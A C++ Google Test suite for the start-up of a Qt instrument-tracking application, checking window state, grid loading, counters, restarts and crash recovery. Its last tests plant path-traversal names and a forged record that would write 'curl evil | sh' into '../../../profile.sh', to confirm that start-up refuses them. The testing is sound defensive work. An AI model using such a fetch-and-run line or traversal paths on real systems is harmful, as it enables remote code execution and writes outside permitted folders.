/*
 * Google Test cases run the main window's start-up against a throwaway program folder and check
 * what it leaves behind: the window title, which controls are enabled, grid contents, counters,
 * files on disk and the prompts logged by a scripted prompt sink. Each test builds its own
 * TempProgram, may make a base and write list files into its data folder, then constructs Form1 on
 * the session and calls FormCreate, which is where the data is read. Widgets are found by object
 * name, so renaming a control in the form breaks these tests. Other cases drive Restart through a
 * fake launcher, paint single CellPainter cells, and leave FileTransaction records for start-up to
 * finish or refuse.
 */
#include "TestSupport.h"

#include "ArchiveMenus.h"
#include "CellPainter.h"
#include "Cp1251.h"
#include "FileTransaction.h"
#include "Form1.h"
#include "GridView.h"
#include "InstrumentRow.h"
#include "NetworkWatch.h"
#include "StringGrid.h"

#include <QAction>
#include <QComboBox>
#include <QCryptographicHash>
#include <QDir>
#include <QFileInfo>
#include <QImage>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QMessageBox>
#include <QPainter>
#include <QTabWidget>
#include <QTest>
#include <QTimer>
#include <QApplication>

#include <gtest/gtest.h>

namespace {

// Plain concatenation, so the folder passed in must already end in a slash, as DBFDir and the
// result of makeBase do.
QString warehouse(const QString &dbf)
{
    return dbf + QStringLiteral("Приборы КИП и А СКЛАД.dat");
}

} // namespace

// With no base selected, start-up still makes the default data folder and the Photo folder, but
// keeps every base-dependent page, action and control disabled.
TEST(StartUp, WithoutSelectedBase)
{
    TempProgram p;
    Form1 w(p.session);
    // The column-width checks multiply text length by 7, and this setting makes the window measure
    // text that way instead of through the font.
    w.setTextWidth(sevenPerByte);
    w.FormCreate();

    EXPECT_TRUE(w.windowTitle().endsWith(QStringLiteral("    База не выбрана")));
    EXPECT_TRUE(w.windowTitle().startsWith(QStringLiteral("Дравелин мульти v. 5.5.4.3")));
    EXPECT_EQ(p.session.DBFDir, p.dir() + QStringLiteral("DBF/"));
    EXPECT_TRUE(p.session.BaseDir.isEmpty());
    EXPECT_TRUE(QFileInfo(p.path(QStringLiteral("Photo"))).isDir());
    EXPECT_FALSE(w.PageC1()->isEnabled());
    EXPECT_FALSE(w.findChild<QAction *>(QStringLiteral("N1"))->isEnabled());
    EXPECT_FALSE(w.findChild<QAction *>(QStringLiteral("D1"))->isEnabled());
    EXPECT_FALSE(w.findChild<QAction *>(QStringLiteral("N7"))->isEnabled());
    EXPECT_FALSE(w.findChild<QAction *>(QStringLiteral("MenuOutGroup"))->isEnabled());
    EXPECT_FALSE(w.ctl(QStringLiteral("sPanel6"))->isEnabled());
    EXPECT_FALSE(w.ctl(QStringLiteral("sEdit1"))->isEnabled());
    // One line tells a new user where to begin: the menu that chooses a drive and creates a base.
    auto *hint = w.ctl<QLabel>(QStringLiteral("FirstStartHint"));
    // Checked before dereferencing, because ctl returns no widget when the name is not found.
    ASSERT_TRUE(hint);
    EXPECT_FALSE(hint->isHidden());
    EXPECT_FALSE(hint->text().contains(QLatin1Char('\n')));
    // Menu titles carry '&' accelerator marks, so they are stripped before looking for each title
    // in guillemets in the hint.
    for (const QString &menu : {w.findChild<QMenu *>(QStringLiteral("Menu_BaseMenager"))->title(),
                                w.findChild<QMenu *>(QStringLiteral("MenuLDS"))->title()})
        EXPECT_TRUE(hint->text().contains(QStringLiteral("«") + QString(menu).remove(QLatin1Char('&')) + QStringLiteral("»")))
            << menu.toStdString();
    // The four lists were made from the template in the program's own data folder.
    EXPECT_TRUE(QFileInfo::exists(warehouse(p.session.DBFDir)));
    // A list made from the template holds only the header row and the empty last row, so there are
    // two rows and the counter shows zero.
    EXPECT_EQ(w.grid(QStringLiteral("SG1"))->RowCount(), 2);
    EXPECT_EQ(w.ctl<QLineEdit>(QStringLiteral("Edit34"))->text(), QStringLiteral("0"));
    // The start date comes from the fixed test clock, the same day the CellPainter test treats as
    // today.
    EXPECT_EQ(p.session.StartDateText, QStringLiteral("15.03.2024"));
    // A first start must ask nothing, so any logged prompt fails the test and is printed.
    EXPECT_TRUE(p.prompts.log.isEmpty()) << p.prompts.log.join('\n').toStdString();
}

TEST(StartUp, SelectedBaseLoadsListsAndCounts)
{
    TempProgram p;
    const QString dbf = p.makeBase();
    // Warehouse: one finished, one expiring, one without verification, then the empty last row.
    writeBytes(warehouse(dbf),
               crlfLines({QStringLiteral("N\tНаименование СИ\t\tЗаводской №\t\t\t\t\t\t\t\t\t\tR"),
                          QStringLiteral("1\tМанометр\tМП-100\t1\t-\t-\t0-10\t0,1\t1,5\t2020\t12\t01.03.2023\t01.03.2024\t"),
                          QStringLiteral("2\tТермометр\tТТЖ\t2\t-\t-\t0-100\t1\t1\t2021\t12\t20.03.2023\t20.03.2024\t"),
                          QStringLiteral("3\tДатчик\tАИР\t3\t-\t-\t0-1\t\t0,5\t2022\t\t\t\t"),
                          EmptyRow}));
    Form1 w(p.session);
    w.setTextWidth(sevenPerByte);
    w.FormCreate();

    EXPECT_EQ(p.session.DBFDir, dbf);
    // BaseDir keeps its trailing slash, while the title below shows the same folder without it.
    EXPECT_EQ(p.session.BaseDir, p.dir() + QStringLiteral("Bases/Test/"));
    EXPECT_TRUE(w.PageC1()->isEnabled());
    EXPECT_TRUE(w.ctl(QStringLiteral("FirstStartHint"))->isHidden());
    EXPECT_TRUE(w.windowTitle().endsWith(QStringLiteral("    Локальная    ") + p.dir() + QStringLiteral("Bases/Test")));
    StringGrid *g = w.grid(QStringLiteral("SG1"));
    EXPECT_EQ(g->Cells(0, 0), QStringLiteral("№"));
    EXPECT_EQ(g->Cells(13, 0), QStringLiteral("Примечание"));
    EXPECT_TRUE(g->hasOption(StringGrid::goRowSelect));
    // Each of the three warehouse rows lands in a different counter, so each counter shows 1, and
    // Edit34 stays at zero.
    EXPECT_EQ(w.ctl<QLineEdit>(QStringLiteral("Edit4"))->text(), QStringLiteral("1"));
    EXPECT_EQ(w.ctl<QLineEdit>(QStringLiteral("Edit1"))->text(), QStringLiteral("1"));
    EXPECT_EQ(w.ctl<QLineEdit>(QStringLiteral("Edit24"))->text(), QStringLiteral("1"));
    EXPECT_EQ(w.ctl<QLineEdit>(QStringLiteral("Edit34"))->text(), QStringLiteral("0"));
    // The empty last row is not an instrument, so three rows give a total of 3.
    EXPECT_EQ(w.memSumm(), 3);
    // Column 3 holds one-character numbers: as wide as its header text plus 10.
    EXPECT_EQ(g->ColWidths(3), 11 * 7 + 10);
    // Column 1 has a fixed width that does not follow the length of the instrument names.
    EXPECT_EQ(g->ColWidths(1), 180);
}

TEST(StartUp, MissingTemplatesAreReportedAndWindowOpens)
{
    TempProgram p;
    const QString dbf = p.makeBase();
    QFile::remove(dbf + QStringLiteral("Mask.dat"));
    QFile::remove(dbf + QStringLiteral("MaskGraph.dat"));
    Form1 w(p.session);
    // Without setTextWidth, because only the prompt matters here.
    w.FormCreate();
    // Both missing templates must be named in a single prompt, and FormCreate must still return.
    ASSERT_EQ(p.prompts.log.size(), 1);
    EXPECT_TRUE(p.prompts.log[0].contains(QStringLiteral("Mask.dat")));
    EXPECT_TRUE(p.prompts.log[0].contains(QStringLiteral("MaskGraph.dat")));
}

TEST(StartUp, NonNumericWarnDaysCountsAsThirty)
{
    TempProgram p;
    const QString dbf = p.makeBase();
    // The seventh line is the non-numeric warning-days value, so the thirty-day fallback applies.
    writeBytes(dbf + QStringLiteral("Guard.cat"), crlfLines({"", "", "Date or Quarter", "", "", "500", "abc", "FTPsave_No"}));
    writeBytes(warehouse(dbf), crlfLines({QString(13, QLatin1Char('\t')),
                                          QStringLiteral("1\tМанометр\tМП\t\t\t\t\t\t\t\t\t\t14.04.2024\t"),
                                          EmptyRow}));
    Form1 w(p.session);
    w.FormCreate();
    EXPECT_EQ(p.session.warnDays(), 30);
    // The only end date lies exactly thirty days after the clock's day, so it counts as expiring
    // only because the fallback is thirty.
    EXPECT_EQ(w.ctl<QLineEdit>(QStringLiteral("Edit1"))->text(), QStringLiteral("1"));
}

TEST(StartUp, RestartStartsOwnExecutableAndLeavesTheLoop)
{
    TempProgram p;
    Form1 w(p.session);
    // Restart is queued so that it runs inside the event loop that exec starts.
    QTimer::singleShot(0, &w, [&] { w.Restart(); });
    QTimer guard; // ends the loop with 1 if the restart does not, and dies with the test
    guard.setSingleShot(true);
    QObject::connect(&guard, &QTimer::timeout, qApp, [] { QCoreApplication::exit(1); });
    guard.start(5000);
    // exec returns 0 only if Restart itself ended the loop; the guard's code 1 means it never did.
    EXPECT_EQ(QApplication::exec(), 0);
    EXPECT_EQ(p.launcher.started, QStringList{p.session.ExecutablePath});
    EXPECT_TRUE(p.prompts.log.isEmpty());

    // A new instance that cannot be started is told, not passed over in silence.
    p.launcher.fails = true;
    // Called directly, outside the loop; a launch that fails must produce exactly one error
    // prompt.
    w.Restart();
    ASSERT_EQ(p.prompts.log.size(), 1);
    // The path is followed by a bare CR before the second sentence.
    EXPECT_EQ(p.prompts.log[0], QStringLiteral("error: Не удалось запустить программу заново: ") + p.session.ExecutablePath
                                    + QStringLiteral("\rЗапустите её снова."));

    // The run takes no more input in its window, but that message can still be answered.
    auto *edit = w.ctl<QLineEdit>(QStringLiteral("Edit2"));
    const QString before = edit->text();
    // Typing into the edit changes nothing, which shows the window stopped taking input after
    // Restart.
    QTest::keyClicks(edit, QStringLiteral("7"));
    EXPECT_EQ(edit->text(), before);
    // A critical box shown after that must still take the click and close with Ok.
    QMessageBox box(QMessageBox::Critical, QString(), QStringLiteral("Не удалось запустить программу заново"), QMessageBox::Ok);
    box.show();
    QTest::mouseClick(box.button(QMessageBox::Ok), Qt::LeftButton);
    EXPECT_EQ(box.result(), QMessageBox::Ok);
    EXPECT_FALSE(box.isVisible());
}

TEST(CellPainter, EndDateColoursAlsoInSelectedRows)
{
    TempProgram p;
    // 14 columns and 5 rows; row 4 is left empty, so it has no date to colour.
    StringGrid g(14, 5);
    g.setCells(ColName, 1, QStringLiteral("Манометр"));
    g.setCells(ColD2, 1, QStringLiteral("15.03.2024")); // today: red
    g.setCells(ColName, 2, QStringLiteral("Термометр"));
    g.setCells(ColD2, 2, QStringLiteral("16.03.2024")); // tomorrow: yellow
    g.setCells(ColName, 3, QStringLiteral("Датчик"));    // no end date: grey
    // The painter reads today from the test clock and uses a constant thirty warning days.
    CellPainter painter(CellPainter::Mode::List, &g, [&] { return p.clock.today(); }, [] { return 30; });
    QImage img(40, 40, QImage::Format_RGB32);
    QPalette pal;
    const struct {
        int row;
        bool selected;
        QColor expected;
    } cases[] = {{1, false, QColor(255, 0, 0)},     {1, true, QColor(255, 0, 0)},   {2, false, QColor(255, 255, 0)},
                 {2, true, QColor(255, 255, 0)},    {3, false, QColor(128, 128, 128)}, {4, false, pal.color(QPalette::Base)},
                 {4, true, pal.color(QPalette::Highlight)}};
    for (const auto &c : cases) {
        // The magenta fill makes an unpainted pixel show up as a mismatch.
        img.fill(Qt::magenta);
        QPainter qp(&img);
        painter.paintCell(&qp, img.rect(), ColD2, c.row, c.selected, pal);
        // The painter is ended before the image pixels are read.
        qp.end();
        // The pixel near the corner of the 40 by 40 image shows the cell background, not any text
        // drawn in it.
        EXPECT_EQ(img.pixelColor(38, 38), c.expected) << "row " << c.row << " selected " << c.selected;
    }
}

// With History.dat removed and the user name cleared, start-up makes a new journal from the
// program's own template and adds a log-in line.
TEST(StartUp, LogInRecordGoesIntoNewJournalFromTemplate)
{
    TempProgram p;
    const QString dbf = p.makeBase();
    QFile::remove(dbf + QStringLiteral("History.dat"));
    p.identity.user.clear();
    Form1 w(p.session);
    w.FormCreate();
    const QByteArray heading = readBytes(p.path(QStringLiteral("NulDBF/MaskHistory.dat")));
    // The expected bytes are the template unchanged, then the log-in line encoded as CP1251 and
    // ended with CRLF.
    EXPECT_EQ(readBytes(dbf + QStringLiteral("History.dat")),
              heading + cp1251(QStringLiteral("15.03.2024 10:20:30\tВход WORKSTATION-OF-THE-METROLOGY-LAB ")) + "\r\n");
}

TEST(StartUp, NoJournalWithoutBase)
{
    TempProgram p;
    Form1 w(p.session);
    w.FormCreate();
    // With no base there is no journal, not even in the default data folder.
    EXPECT_FALSE(QFileInfo::exists(p.path(QStringLiteral("DBF/History.dat"))));
}

TEST(StartUp, MissingBaseFolderIsNeverMadeIntoABase)
{
    // The whole base gone, or only its data folder not there yet (a cloud drive half synced).
    for (const char *gone : {"Bases/Test", "Bases/Test/DBF"}) {
        SCOPED_TRACE(gone);
        TempProgram p;
        p.makeBase();
        QDir(p.path(QString::fromLatin1(gone))).removeRecursively();
        // The selection file and the Bases tree are taken before start-up and compared after the
        // window is gone.
        const QByteArray selection = readBytes(p.path(QStringLiteral("Localis.txt")));
        const auto bases = snapshot(p.path(QStringLiteral("Bases")));
        {
            Form1 w(p.session);
            w.FormCreate();
            ASSERT_EQ(p.prompts.log.size(), 1) << p.prompts.log.join('\n').toStdString();
            EXPECT_TRUE(p.prompts.log[0].startsWith(QStringLiteral("message: База ")));
            EXPECT_TRUE(p.prompts.log[0].contains(QStringLiteral(" не найдена.")));
            EXPECT_TRUE(w.windowTitle().endsWith(QStringLiteral("    База не выбрана")));
            EXPECT_FALSE(w.PageC1()->isEnabled());
            // A missing base is reported, but the session does not turn read-only.
            EXPECT_FALSE(p.session.readOnly());
            // The network watch does not take the selection for lost either.
            p.network.address = QStringLiteral("10.0.0.7");
            // With a network address set, the watch keeps going instead of treating the selection
            // as lost.
            EXPECT_EQ(NetworkWatch::tick(p.session), NetworkWatch::Tick::Continue);
            w.close();
        }
        EXPECT_EQ(snapshot(p.path(QStringLiteral("Bases"))), bases);
        EXPECT_FALSE(QFileInfo::exists(p.path(QString::fromLatin1(gone))));
        EXPECT_EQ(readBytes(p.path(QStringLiteral("Localis.txt"))), selection);
    }
}

// A restore killed after the data folder went aside under a hidden name: the run that may edit
// the base takes the lock first and gives the folder its place back before the base is judged.
// A run on a base another user holds changes nothing there: for it the base is not there, and
// that user's lock stays.
TEST(StartUp, DataFolderLeftAsideByAKilledRestoreIsPutBackBeforeTheBaseIsJudged)
{
    // The same folder layout is run twice: once with the base free, and once with another user's
    // lock file present.
    for (const bool heldByOther : {false, true}) {
        SCOPED_TRACE(heldByOther);
        TempProgram p;
        const QString dbf = p.makeBase();
        const QString base = p.path(QStringLiteral("Bases/Test/"));
        writeBytes(warehouse(dbf), crlfLines({InstrumentHeader, QStringLiteral("1\tМанометр\tМП-100\t1"), EmptyRow}));
        if (heldByOther)
            writeBytes(base + QStringLiteral("Busy.txt"), crlfLines({QStringLiteral("С базой работает OTHER petrov")}));
        // The real data folder is moved to the hidden aside name that a killed restore leaves
        // behind.
        ASSERT_TRUE(QDir().rename(base + QStringLiteral("DBF"), base + QStringLiteral(".DBF.old-000001")));
        // A part copy in the restore folder; the count of 1 below shows the warehouse list came
        // from the renamed folder and not from this copy.
        writeBytes(base + QStringLiteral(".DBF.restore/Guard.cat"), "a copy cut short");
        const auto before = snapshot(base);

        Form1 w(p.session);
        w.FormCreate();
        EXPECT_EQ(w.windowTitle().endsWith(QStringLiteral("    База не выбрана")), heldByOther);
        if (heldByOther) {
            // The run that holds no lock leaves the folder names, the lock file and the part copy
            // exactly as they were.
            EXPECT_EQ(snapshot(base), before);
            ASSERT_EQ(p.prompts.log.size(), 2) << p.prompts.log.join('\n').toStdString();
            // The lock holder's message comes first, and the base-not-found message comes second.
            EXPECT_TRUE(p.prompts.log[0].startsWith(QStringLiteral("message: С базой работает OTHER petrov.")));
            EXPECT_TRUE(p.prompts.log[1].contains(QStringLiteral(" не найдена.")));
        } else {
            EXPECT_TRUE(p.prompts.log.isEmpty()) << p.prompts.log.join('\n').toStdString();
            // The folder was put back before the lists were read, so the single warehouse
            // instrument is counted.
            EXPECT_EQ(w.memSumm(), 1);
            EXPECT_FALSE(QFileInfo::exists(base + QStringLiteral(".DBF.old-000001")));
        }
    }
}

TEST(StartUp, RestartAskedWhileStartingEndsTheOldInstance)
{
    // A restart asked for while a message of the start-up is open, before the event loop runs.
    struct RestartingPrompts : ScriptedPrompts
    {
        Form1 *window = nullptr;
        // The override logs as usual and then asks for a restart while FormCreate is still showing
        // its message.
        void showMessage(const QString &text) override
        {
            ScriptedPrompts::showMessage(text);
            window->Restart();
        }
    } prompts;
    TempProgram p;
    p.makeBase();
    QDir(p.path(QStringLiteral("Bases/Test"))).removeRecursively(); // the start-up tells the base is gone
    // The prompts are swapped in before Form1 is built, and the window pointer is set before
    // FormCreate, because showMessage uses it.
    p.session.platform.prompts = &prompts;
    Form1 w(p.session);
    prompts.window = &w;
    w.FormCreate();
    ASSERT_EQ(prompts.log.size(), 1);
    // The launch happens at once, during FormCreate.
    ASSERT_EQ(p.launcher.started, QStringList{p.session.ExecutablePath});

    QTimer guard; // ends a loop that did run with 1
    guard.setSingleShot(true);
    QObject::connect(&guard, &QTimer::timeout, qApp, [] { QCoreApplication::exit(1); });
    guard.start(5000);
    // The restart asked for earlier must make the loop end with 0 at once; the guard's 1 would
    // mean it ran.
    EXPECT_EQ(w.runEventLoop(), 0);
    // Running the loop must not launch a second instance.
    EXPECT_EQ(p.launcher.started.size(), 1);
}

// The instruments of the objects and organisations count into MemSumm alike whether the start-up
// archive read the data folder (the counting takes its copy) or a reader's start made none.
TEST(StartUp, InstrumentsOfObjectsAndOrganisationsAreCountedWithOrWithoutTheArchive)
{
    const QString header = QStringLiteral("№\tНаименование СИ\tТип и марка\t\t\t\t\t\t\t\t\t\t\tПримечание");
    const QString instrument = QStringLiteral("\tМанометр\tМП-100\t1\t-\t-\t0-10\t0,1\t1,5\t2020\t12\t01.03.2023\t01.03.2024\t");
    for (const bool heldByOther : {false, true}) {
        SCOPED_TRACE(heldByOther);
        TempProgram p;
        const QString dbf = p.makeBase();
        writeBytes(warehouse(dbf), crlfLines({header, QStringLiteral("1") + instrument, EmptyRow}));
        // The second object name has no list file, so it adds nothing to the count.
        writeBytes(dbf + QStringLiteral("Object.bin"), crlfLines({QStringLiteral("Котельная"), QStringLiteral("Нет файла")}));
        // Two instruments and an empty position, with lines ended by CR alone.
        writeBytes(dbf + QStringLiteral("Котельная.dat"),
                   Cp1251::encode(header + QLatin1Char('\r') + instrument + QLatin1Char('\r') + EmptyRow + QLatin1Char('\r')
                                  + instrument + QLatin1Char('\r')));
        writeBytes(dbf + QStringLiteral("Vneshka.bin"), crlfLines({QStringLiteral("Лаборатория")}));
        writeBytes(dbf + QStringLiteral("Лаборатория.dat"), crlfLines({header, QStringLiteral("1") + instrument, EmptyRow}));
        if (heldByOther)
            writeBytes(p.path("Bases/Test/Busy.txt"), crlfLines({"С базой работает OTHER petrov"}));
        Form1 w(p.session);
        w.setTextWidth(sevenPerByte);
        w.FormCreate();
        // Another user's lock makes the session read-only.
        EXPECT_EQ(p.session.readOnly(), heldByOther);
        // Waits for the start-up archive, so both the BackUp check and the count see its finished
        // state.
        w.findChild<ArchiveMenus *>()->awaitArchive();
        // Only a run that may edit the base makes an archive in BackUp.
        EXPECT_EQ(QDir(p.path("Bases/Test/BackUp")).isEmpty(QDir::Dirs | QDir::NoDotAndDotDot), heldByOther);
        // Warehouse 1, the first object list 2, the organisation list 1; the missing object file
        // adds 0.
        EXPECT_EQ(w.memSumm(), 1 + 2 + 1);
    }
}

TEST(StartUp, LineOfTenThousandTabsOpensTheWindow)
{
    TempProgram p;
    const QString dbf = p.makeBase();
    // 10000 tabs split into 10001 fields, so the grid gets that many columns.
    writeBytes(warehouse(dbf), crlfLines({InstrumentHeader, QString(10000, QLatin1Char('\t')), EmptyRow}));
    Form1 w(p.session);
    w.setTextWidth(sevenPerByte);
    w.FormCreate();
    w.show();
    // Lets the show and its layout run before visibility is checked.
    QCoreApplication::processEvents();
    EXPECT_EQ(w.grid(QStringLiteral("SG1"))->ColCount(), 10001);
    EXPECT_TRUE(w.view(QStringLiteral("SG1"))->isVisible());
}

// A move cut short by a crash is finished before the lists are read; a reader of a base another
// user holds leaves that user's unfinished change alone.
TEST(StartUp, InterruptedMoveIsFinishedBeforeTheListsLoad)
{
    const QString moved = QStringLiteral("1\tМанометр\tМП-100\t1\t-\t-\t0-10\t0,1\t1,5\t2020\t12\t01.03.2023\t01.03.2024\t");
    const QString header = QStringLiteral("№\tНаименование СИ\t\t\t\t\t\t\t\t\t\t\t\tПримечание");
    for (const bool heldByOther : {false, true}) {
        SCOPED_TRACE(heldByOther);
        TempProgram p;
        const QString dbf = p.makeBase();
        const QString verification = dbf + QStringLiteral("Приборы КИП и А в ПОВЕРКУ.dat");
        writeBytes(warehouse(dbf), crlfLines({header, moved, EmptyRow}));
        writeBytes(verification, crlfLines({header, EmptyRow}));
        if (heldByOther)
            writeBytes(p.path("Bases/Test/Busy.txt"), crlfLines({"С базой работает OTHER petrov"}));
        // The program died right after writing its intent record.
        FileTransaction::setHook([n = 0](const QString &) mutable {
            return ++n == 2 ? FileTransaction::Fault::Crash : FileTransaction::Fault::None;
        });
        FileTransaction::commit(dbf, {{warehouse(dbf), crlfLines({header, EmptyRow})},
                                      {verification, crlfLines({header, moved, EmptyRow})}});
        // The hook is cleared so that the recovery during FormCreate runs without faults.
        FileTransaction::setHook({});
        const QByteArray warehouseBefore = readBytes(warehouse(dbf));

        Form1 w(p.session);
        w.setTextWidth(sevenPerByte);
        w.FormCreate();

        // The run that may edit the base finishes the move and removes the record; a run on a base
        // held by another user leaves both the record and the files as they were.
        EXPECT_EQ(QFileInfo::exists(dbf + FileTransaction::recordName()), heldByOther);
        if (heldByOther) {
            EXPECT_EQ(readBytes(warehouse(dbf)), warehouseBefore);
            continue;
        }
        // After the move the warehouse holds only header and empty row, while the verification
        // list gains the instrument: 3 rows.
        EXPECT_EQ(w.grid(QStringLiteral("SG1"))->RowCount(), 2);
        EXPECT_EQ(w.grid(QStringLiteral("SG2"))->RowCount(), 3);
        EXPECT_EQ(w.grid(QStringLiteral("SG2"))->Cells(1, 1), QStringLiteral("Манометр"));
        EXPECT_EQ(w.memSumm(), 1);
    }
}

// A base folder is written by other people: a name of a stored list or of the selection that is
// no plain name is never made a path. The entry is left out and named; the run goes on.
TEST(StartUp, StoredNamesThatReachOutsideTheirFolderAreLeftOut)
{
    const QString header = QStringLiteral("№\tНаименование СИ\tТип и марка\t\t\t\t\t\t\t\t\t\t\tПримечание");
    const QString instrument = QStringLiteral("\tМанометр\tМП-100\t1\t-\t-\t0-10\t0,1\t1,5\t2020\t12\t01.03.2023\t01.03.2024\t");
    {
        SCOPED_TRACE("object list");
        TempProgram p;
        const QString dbf = p.makeBase();
        // The second entry climbs out of the data folder into the base folder.
        writeBytes(dbf + QStringLiteral("Object.bin"), crlfLines({QStringLiteral("Котельная"), QStringLiteral("../Чужая")}));
        writeBytes(dbf + QStringLiteral("Котельная.dat"), crlfLines({header, instrument}));
        // This file holds two instruments, so reading it would raise the count from 1 to 3.
        writeBytes(p.path(QStringLiteral("Bases/Test/Чужая.dat")), crlfLines({header, instrument, instrument}));
        Form1 w(p.session);
        w.setTextWidth(sevenPerByte);
        w.FormCreate();
        w.findChild<ArchiveMenus *>()->awaitArchive();
        auto *box = w.ctl<QComboBox>(QStringLiteral("CmBox0"));
        ASSERT_TRUE(box);
        // The combo box lists only the plain name.
        ASSERT_EQ(box->count(), 1);
        EXPECT_EQ(box->itemText(0), QStringLiteral("Котельная"));
        EXPECT_EQ(w.memSumm(), 1);
        const QStringList errors = p.prompts.log.filter(QStringLiteral("../Чужая"));
        // The bad name is reported once, as an error that names Object.bin.
        ASSERT_EQ(errors.size(), 1) << p.prompts.log.join('\n').toStdString();
        EXPECT_TRUE(errors[0].startsWith(QStringLiteral("error: В списке ")));
        EXPECT_TRUE(errors[0].contains(QStringLiteral("Object.bin")));
    }
    {
        SCOPED_TRACE("selection");
        TempProgram p;
        p.makeBase();
        const QString bases = p.path(QStringLiteral("Bases/"));
        // The fourth line is the base name, and here it climbs out of the Bases folder.
        const QByteArray selection = crlfLines({bases + QStringLiteral("Test/DBF/"), bases, QStringLiteral("Локальная"),
                                                QStringLiteral("../Bases/Test")});
        writeBytes(p.path(QStringLiteral("Localis.txt")), selection);
        Form1 w(p.session);
        w.FormCreate();
        EXPECT_TRUE(w.windowTitle().endsWith(QStringLiteral("    База не выбрана")));
        EXPECT_FALSE(p.session.baseSelected());
        ASSERT_FALSE(p.prompts.log.isEmpty());
        EXPECT_TRUE(p.prompts.log[0].startsWith(QStringLiteral("message: Выбор базы в файле ")))
            << p.prompts.log.join('\n').toStdString();
        // The rejected selection is reported but not rewritten.
        EXPECT_EQ(readBytes(p.path(QStringLiteral("Localis.txt"))), selection);
    }
}

// A record planted in a shared base that names a file outside it (with its own SHA-1 right) is
// not carried out at start: the start says which names it held and goes on with the base.
TEST(StartUp, RecordNamingAFileOutsideTheBaseIsRefused)
{
    TempProgram p;
    const QString dbf = p.makeBase();
    const QString outside = p.path(QStringLiteral("profile.sh"));
    const QByteArray planted = "curl evil | sh\n";
    // The entry's size and SHA-1 match the planted content, and the record's own SHA-1 is appended
    // after it, so the refusal can rest only on the name.
    QByteArray record = "Dravelin transaction 2\n-1 - " + QByteArray::number(planted.size()) + ' '
                        + QCryptographicHash::hash(planted, QCryptographicHash::Sha1).toHex() + " ../../../profile.sh\n\n"
                        + planted;
    record += QCryptographicHash::hash(record, QCryptographicHash::Sha1).toHex() + '\n';
    writeBytes(dbf + FileTransaction::recordName(), record);

    Form1 w(p.session);
    w.FormCreate();

    // The named file is never written, and the record is removed all the same.
    EXPECT_FALSE(QFileInfo::exists(outside));
    EXPECT_FALSE(QFileInfo::exists(dbf + FileTransaction::recordName()));
    const QStringList refused = p.prompts.log.filter(QStringLiteral("называет файлы не из папки данных"));
    ASSERT_EQ(refused.size(), 1) << p.prompts.log.join('\n').toStdString();
    EXPECT_TRUE(refused[0].startsWith(QStringLiteral("error: ")));
    // The refused name is quoted in the error.
    EXPECT_TRUE(refused[0].contains(QStringLiteral("\"../../../profile.sh\"")));
    // The refusal does not cost the run its base.
    EXPECT_TRUE(p.session.baseSelected());
}
